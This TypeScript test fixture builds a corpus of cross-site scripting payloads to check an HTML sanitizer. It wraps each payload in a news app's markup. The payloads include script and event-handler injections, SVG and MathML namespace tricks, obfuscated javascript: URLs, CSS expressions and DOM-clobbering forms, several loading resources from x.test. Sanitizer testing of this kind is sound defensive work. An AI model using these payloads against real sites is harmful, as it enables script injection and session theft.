/**
 * Hostile markup for the one-pass cleaner, in every place where the server's markup reaches the page.
 * Each payload is set in the bare markup of each place, so that a trick that works only in a table, an
 * option list or a rendering is tried there too. The payloads call `alert(1)`: the browser test replaces
 * `alert` by a counter that must stay at 0.
 */

/** The bare markup of each place, around a payload. */
export const PLACES: Readonly<Record<string, (payload: string) => string>> = {
  // The payload sits in a span inside the `linkNews` link. A payload that brings its own `<a>`
  // makes the parser close that outer link first, so the new link ends up beside it, not in it.
  // The wrapper also carries an `onclick` and a `javascript:` href of its own, so the cleaner
  // meets app calls and hostile ones in the same tree.
  list: (p) =>
    `<div class="mainSection" lang="3" id="cap1-3" title=""><h3 class="headerSection">Cronaca <span class="secCount" id="secCount1-3">1</span></h3><ul class="newsList"><li id="row0" lang="55" class="newsRow join55"><div class="checkInList"><span id="cat55" lang="3"><input type="checkbox" id="checkbox0" value="55" class="checkListNews check3" onclick="checkArticle(this)"></span></div><a id="linkNews0" lang="0" class="linkNews" href="javascript:viewArticle(55,0,0)"><div id="tit55" class="titNews"><span class="titleNews" id="title55">${p}</span></div></a></li></ul></div>`,
  // The summary follows the payload as a sibling, which shows what unclosed tags do to later
  // markup. With the payload of 600 open divs, the `</div>` after it closes just the innermost
  // one, and the summary is then parsed deep inside the payload.
  heading: (p) =>
    `<div class="pressTitle">${p}</div><div class="pressSummary"><span id="CountNews">1 articoli</span> <span class="selectASection"><button type="button" class="selectABt" lang="0">Seleziona tutto</button></span></div>`,
  // The payload stands in a `<p>`, which the parser closes as soon as a block tag such as `<div>`
  // or `<form>` opens. Such a payload therefore leaves the paragraph and becomes its sibling in
  // `articlePage`, among wrappers that have inline styles of their own.
  article: (p) =>
    `<div id="contArticle" style="position:relative;width:700px;min-height:500px"><div id="mainArea" style="position:absolute;top:0px;left:0px;width:700px"><div class="articlePage" style="position:absolute;left:0px;width:700px"><p class="articleText">${p}</p></div></div><input type="hidden" id="pages" value="1"><input type="hidden" id="pageWidth" value="700"></div>`,
  // A plain `<div>` accepts nearly any content without moving it, so here the payload keeps the
  // shape it is written in.
  thumb: (p) => `<div id="ThumbT" style="position:absolute;left:20px">${p}</div><div id="creditT">Fonte</div>`,
  // No element encloses the payload: it follows a piece of text at the top level. Its nodes become
  // direct children of whatever the markup is parsed into, so a cleaner that looks only below the
  // first element would miss them.
  message: (p) => `Accesso non riuscito: ${p}`,
  // The payload is inside a table cell, where ordinary content stays where it is written. Directly
  // under `<table>` or `<tr>` the parser would move it out in front of the table, so the `<td>`
  // must stay around it for this place to test what it does.
  multimedia: (p) =>
    `<div id="newsText"><table><tr><td class="tableMediaTitle" id="newsTextTitle">${p}</td></tr><tr><td class="tableMediaText" id="newsTextMedia">testo</td></tr></table><video id="mPlay" controls src="clip.mp4"></video></div>`,
  // This is a paragraph again, but with an image directly after it. A block tag in the payload
  // ends the paragraph early, and the closing `</p>` then produces an empty one before the image.
  tweet: (p) =>
    `<div class="tweet"><p class="tweetText">${p}</p><img src="/twitterfeed/images/tool/reply.png" alt=""></div>`,
  // Two app calls surround the payload, one in a `javascript:` href and one in an `onclick`. The
  // second has a semicolon inside its quoted argument, where it separates two addresses and does
  // not end the statement. The payload is the text of that second link, so a link in the payload
  // closes it.
  addressBook: (p) =>
    `<ul><li><a href="javascript:addMail('rossi@example.it',4)">rossi@example.it</a></li><li><a onclick="addMails('a@example.it;b@example.it',2)">${p}</a></li></ul>`,
  // The options come without a `<select>` around them, so what survives inside an option depends
  // on the element the markup is parsed into. An `<option>` in the payload closes the open one and
  // becomes its sibling.
  optionList: (p) =>
    `<optgroup label="Sezioni"><option value="1:3">Cronaca</option><option value="1:4">${p}</option></optgroup>`,
  // The payload is the content of a `<label>` tied to a radio button. Payloads with a label of
  // their own give a label within a label, each with its own `for`.
  radioList: (p) =>
    `<input type="radio" name="sectionAdmin" id="sectionAdmin0" class="secAdminClass" value="3"><label for="sectionAdmin0">${p}</label>`,
  // Here the payload is a direct child of the select, after a closed option, unlike `optionList`,
  // where it is inside one. An `<input>` or a second `<select>` in it makes the parser close this
  // select, so the rest of the payload lands outside, where other parsing rules apply.
  select: (p) => `<select id="selectSection" multiple><option value="1">Uno</option>${p}</select>`,
};

/**
 * The call has no quotes, spaces or angle brackets, so the same text fits an unquoted attribute
 * (`onerror=alert(1)`), a quoted one, a script body and a `javascript:` URL. A space or a double
 * quote added here would cut many payloads short without any error. Inside a frame it is written
 * as `parent.alert(1)`, because a frame has an `alert` of its own that the page's counter would
 * not see.
 */
const X = 'alert(1)';

/** What a walk fooled by a form would leave behind: a frame with a script, a refresh, a style, a handler, a link. */
const AFTER_CLOBBER = `<iframe srcdoc="<script>parent.${X}</script>"></iframe><meta http-equiv="refresh" content="0;url=javascript:${X}"><style>p:has(a){background:url(http://x.test/)}</style><img src=x onerror=${X}><a href="javascript:${X}">x</a><base href="http://x.test/"><object data="javascript:${X}"></object><embed src="data:text/html,x"><link rel=stylesheet href=x.css>`;

/** Every property a cleaning walk could read of the element it judges. */
const WALKED = [
  'nextSibling',
  'parentNode',
  'firstChild',
  'remove',
  'removeChild',
  'insertBefore',
  'attributes',
  'getAttribute',
  'removeAttribute',
  'querySelectorAll',
  'localName',
  'namespaceURI',
  'nodeType',
  'childNodes',
];

/** Forms whose fields are named after what the walk reads, each followed by what the walk must still see. */
const CLOBBERING: readonly string[] = [
  ...WALKED.map((p) => `<form><input name=${p}></form>${AFTER_CLOBBER}`),
  ...WALKED.map((p) => `<form><img name=${p}><textarea name=${p}></textarea></form>${AFTER_CLOBBER}`),
  ...WALKED.map((p) => `<form id=x><button id=${p}>b</button><select name=${p}></select></form>${AFTER_CLOBBER}`),
  `<div onclick=${X}><form onsubmit=${X}><input onfocus=${X} name=parentNode>123</form></div>${AFTER_CLOBBER}`,
  `<table><form><tr><td><input name=nextSibling></td></tr></form></table>${AFTER_CLOBBER}`,
  `<form><form><input name=getAttributeNames><input name=nextSibling></form></form>${AFTER_CLOBBER}`,
];

/** The classic filter-evasion families, each written for the one pass and DOMPurify alike. */
export const PAYLOADS: readonly string[] = [
  // scripts and handlers
  `<script>${X}</script>`,
  '<SCRIPT SRC=//x.test/x.js></SCRIPT>',
  `<scr<script>ipt>${X}</scr</script>ipt>`,
  `<img src=x onerror=${X}>`,
  `<img src=x OnErRoR=${X}>`,
  `<img/src=x/onerror=${X}>`,
  `<img src=x onerror=&#97;&#108;&#101;&#114;&#116;(1)>`,
  `<img src="http://x.test/a.png" onload="${X}">`,
  `<body onload=${X}>`,
  `<body><img src=x onerror=${X}></body>`,
  `<html><head><script>${X}</script></head></html>`,
  `<frameset onload=${X}>`,
  `<div onmouseover="${X}">x</div>`,
  `<details open ontoggle=${X}>x</details>`,
  `<marquee onstart=${X}>x</marquee>`,
  `<dialog open onclose=${X}>x</dialog>`,
  `<select onfocus=${X} autofocus><option>x</option></select>`,
  `<input onfocus=${X} autofocus>`,
  `<x-foo onclick="${X}">x</x-foo>`,
  '<div is="x-foo">x</div>',
  // nested svg and math
  `<svg onload=${X}>`,
  `<svg><script>${X}</script></svg>`,
  `<svg><a xlink:href="javascript:${X}"><text x="20" y="20">x</text></a></svg>`,
  `<svg><animate attributeName="href" values="javascript:${X}"/></svg>`,
  `<svg><set attributeName="onmouseover" to="${X}"/></svg>`,
  `<svg><foreignObject><img src=x onerror=${X}></foreignObject></svg>`,
  `<svg><style><img src=x onerror=${X}></style></svg>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${X}>">`,
  `<svg><desc><img src=x onerror=${X}></desc></svg>`,
  `<svg><title><img src=x onerror=${X}></title></svg>`,
  `<svg><![CDATA[><image xlink:href="]]><img src=x onerror=${X}//"></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${X}></style></mglyph></table></mtext></math>`,
  `<math><mi xlink:href="javascript:${X}">x</mi></math>`,
  `<math><annotation-xml encoding="text/html"><img src=x onerror=${X}></annotation-xml></math>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${X}>`,
  `<math><style><img src=x onerror=${X}></style></math>`,
  `<table><svg><script>${X}</script></svg></table>`,
  // noscript and the other raw-text elements
  `<noscript><p title="</noscript><img src=x onerror=${X}>">`,
  `<noembed><img title="</noembed><img src onerror=${X}>"></noembed>`,
  `<noframes><img title="</noframes><img src onerror=${X}>"></noframes>`,
  `<textarea><img src=x onerror=${X}></textarea>`,
  `<title><img src=x onerror=${X}></title>`,
  `<xmp><img src=x onerror=${X}></xmp>`,
  `<template><img src=x onerror=${X}></template>`,
  "<style>@import 'http://x.test/x.css';</style>",
  `<select><style>*{}</style><script>${X}</script></select>`,
  `<select><option>a</option><img src=x onerror=${X}></select>`,
  // javascript: in every spelling
  `<a href="javascript:${X}">x</a>`,
  `<a href="JaVaScRiPt:${X}">x</a>`,
  `<a href=" javascript:${X}">x</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${X}">x</a>`,
  `<a href="&#0000106avascript:${X}">x</a>`,
  `<a href="&#x6A;avascript&colon;${X}">x</a>`,
  `<a href="javascript&#x3A;${X}">x</a>`,
  `<a href="java&#9;script:${X}">x</a>`,
  `<a href="java&#10;script:${X}">x</a>`,
  `<a href="java&#13;script:${X}">x</a>`,
  `<a href="jav&#x0A;ascript:${X}">x</a>`,
  `<a href="&#1;javascript:${X}">x</a>`,
  `<a href="\u0001javascript:${X}">x</a>`,
  `<a href="&Tab;javascript:${X}">x</a>`,
  `<a href="\u2028javascript:${X}">x</a>`,
  `<a href="vbscript:msgbox(1)">x</a>`,
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  `<a href="javascript:${X}//viewArticle(1,0,0)">x</a>`,
  `<img src="javascript:${X}">`,
  `<img src="&#14;javascript:${X}">`,
  `<img src=x:${X} onerror=eval(src)>`,
  `<img src="data:image/svg+xml,<svg onload=${X}>">`,
  `<img srcset="javascript:${X} 1x">`,
  `<video poster="javascript:${X}"><source src="javascript:${X}"></video>`,
  `<video src=x onerror=${X}></video>`,
  `<audio src=x onerror=${X}></audio>`,
  `<table background="javascript:${X}"><tr><td background="javascript:${X}">x</td></tr></table>`,
  `<img src="x.png" usemap="#m"><map name="m"><area href="javascript:${X}" shape="rect" coords="0,0,9,9"></map>`,
  // srcdoc, frames and plugins
  `<iframe src="javascript:${X}"></iframe>`,
  `<iframe srcdoc="<script>${X}</script>"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=${X}&gt;"></iframe>`,
  `<object data="javascript:${X}"></object>`,
  `<object><param name="src" value="javascript:${X}"></object>`,
  `<embed src="javascript:${X}">`,
  '<applet code="x.class"></applet>',
  '<portal src="http://x.test/"></portal>',
  // forms and formaction
  `<form action="javascript:${X}"><input type=submit value=go></form>`,
  `<button formaction="javascript:${X}">x</button>`,
  `<form><button formaction=javascript:${X}>x</button></form>`,
  `<input type="submit" formaction="javascript:${X}">`,
  `<input type="image" src="x" onerror="${X}">`,
  `<isindex action=javascript:${X} type=image>`,
  // CSS
  `<div style="background:url(javascript:${X})">x</div>`,
  `<div style="background-image:url('javascript:${X}')">x</div>`,
  `<div style="background:url(&quot;javascript:${X}&quot;)">x</div>`,
  `<div style="background:url(ja/**/vascript:${X})">x</div>`,
  `<div style="background:url(java\\73 cript:${X})">x</div>`,
  `<div style="width:expression(${X})">x</div>`,
  '<div style="-moz-binding:url(http://x.test/x.xml#x)">x</div>',
  '<div style="behavior:url(x.htc)">x</div>',
  `<div style="@import 'x.css'">x</div>`,
  // base, meta, link
  `<base href="javascript:${X}//">`,
  '<base href="http://x.test/">',
  `<meta http-equiv="refresh" content="0;url=javascript:${X}">`,
  '<meta http-equiv="Set-Cookie" content="a=b">',
  '<link rel="stylesheet" href="http://x.test/x.css">',
  '<link rel=import href=x>',
  // id and name clobbering
  '<img name="cookie" src="x.png">',
  '<img id="getElementById" src="x.png">',
  '<form id="location"><input name="attributes"></form>',
  '<a id="defaultView" href="#">x</a>',
  '<input name="body">',
  '<img name="createElement">',
  '<span id="__proto__">x</span>',
  '<select name="submit"><option>x</option></select>',
  // the app's own ids, the globals it reads, its dispatch attributes, its window
  '<span id="contentNews">x</span><b id="androidBridge">y</b><i id="sessName">z</i>',
  '<img name="webkit" src="x.png"><img name="Capacitor" src="x.png"><span id="CapacitorCustomPlatform">p</span>',
  '<label for="logoutPage">Esci</label><label for="txtPassword">p</label>',
  '<a data-op="cover" data-value="2" data-count="9">c</a><span data-status="4" data-index="1">s</span>',
  '<a href="http://x.test/" target="_blank" rel="opener">o</a><a href="http://x.test/" target="_top">t</a>',
  // forged and smuggled actions
  '<span data-action="viewArticle" data-args="[1,0,0]">forged</span>',
  `<a data-action="GoToPage" data-args='[2]' href="#">forged</a>`,
  '<a href="javascript:viewArticle(9,0,0)" data-action="eval" data-args="[1]">x</a>',
  '<a href="javascript:viewArticle(1,0,0);alert(1)">x</a>',
  `<a onclick="eval('${X}')">x</a>`,
  '<a onclick="viewArticle(document.cookie,0,0)">x</a>',
  '<a onclick="window.viewArticle(1,0,0)">x</a>',
  `<a href="javascript:${X}" onclick="checkArticle(this)">x</a>`,
  `<input type="hidden" value="x" onclick="${X}">`,
  `<label for="checkbox0" onclick="${X}">x</label>`,
  `<option value="1" onclick="${X}">x</option>`,
  // comments, processing instructions, attribute breakouts
  `<!--<img src=x onerror=${X}>-->`,
  `<!--><img src=x onerror=${X}>-->`,
  `<?xml-stylesheet href="javascript:${X}"?>`,
  `<![CDATA[<img src=x onerror=${X}>]]>`,
  `<a href="#" title="--><img src=x onerror=${X}>">x</a>`,
  `<p title="</style><img src=x onerror=${X}>">x</p>`,
  '<span class="a/>b">x</span>',
  `${'<div>'.repeat(600)}<img src=x onerror=${X}>`,
  // forms whose fields shadow what the walk reads
  ...CLOBBERING,
  // what must stay
  '<a href="http://x.test/" target="_blank" rel="noopener">ok</a>',
  '<a href="mailto:a@example.it">mail</a> <a href="//x.test/">rel</a>',
  '<img src="favorite.png" alt="" width="16" height="16"> <img src="data:image/png;base64,iVBORw0KGgo=" alt="">',
  '<div aria-label="x" role="note" data-kind="1" style="background-color:#FFFF00">ok</div>',
  '<a href="javascript:GoToPage(2)">2</a> <a href="javascript:viewTwitt(7,0,3)">t</a>',
];

/**
 * One case of the corpus: the markup to clean, with the two coordinates that tell where it came
 * from. A failing case can be rebuilt from them as `PLACES[place](PAYLOADS[payload])`.
 */
export interface Vector {
  /**
   * A key of `PLACES`, such as `thumb`.
   */
  place: string;
  /**
   * The index in `PAYLOADS`, counted from 0, not the payload's text. A payload inserted in the
   * middle of the list shifts the number of every later one, so a number noted down holds only for
   * the list it was taken from.
   */
  payload: number;
  /**
   * The raw, uncleaned markup of the whole place. For `thumb` and payload 0 it is the `ThumbT` div
   * with `<script>alert(1)</script>` inside, followed by the credit line.
   */
  html: string;
}

/**
 * Crosses every place with every payload and returns a new array on each call. The size grows by
 * multiplication: `CLOBBERING` has 14 × 3 + 3 = 45 entries, and with 11 places these alone give
 * 495 cases. One more payload adds 11 cases, and one more place adds as many as there are
 * payloads.
 */
export function vectors(): Vector[] {
  // Cases are grouped by place, with the payloads in list order in each group, so a case stands at
  // place position × `PAYLOADS.length` + payload index.
  const out: Vector[] = [];
  // The places come in the order they are written in `PLACES`, and a new key there is picked up
  // without a change here.
  for (const [place, wrap] of Object.entries(PLACES)) {
    PAYLOADS.forEach((payload, i) => {
      // The wrapper inserts the payload as it is, with no escaping. That is essential: an unclosed
      // tag or a stray quote has to act on the markup that follows it, as it would in a real
      // answer.
      out.push({ place, payload: i, html: wrap(payload) });
    });
  }
  return out;
}
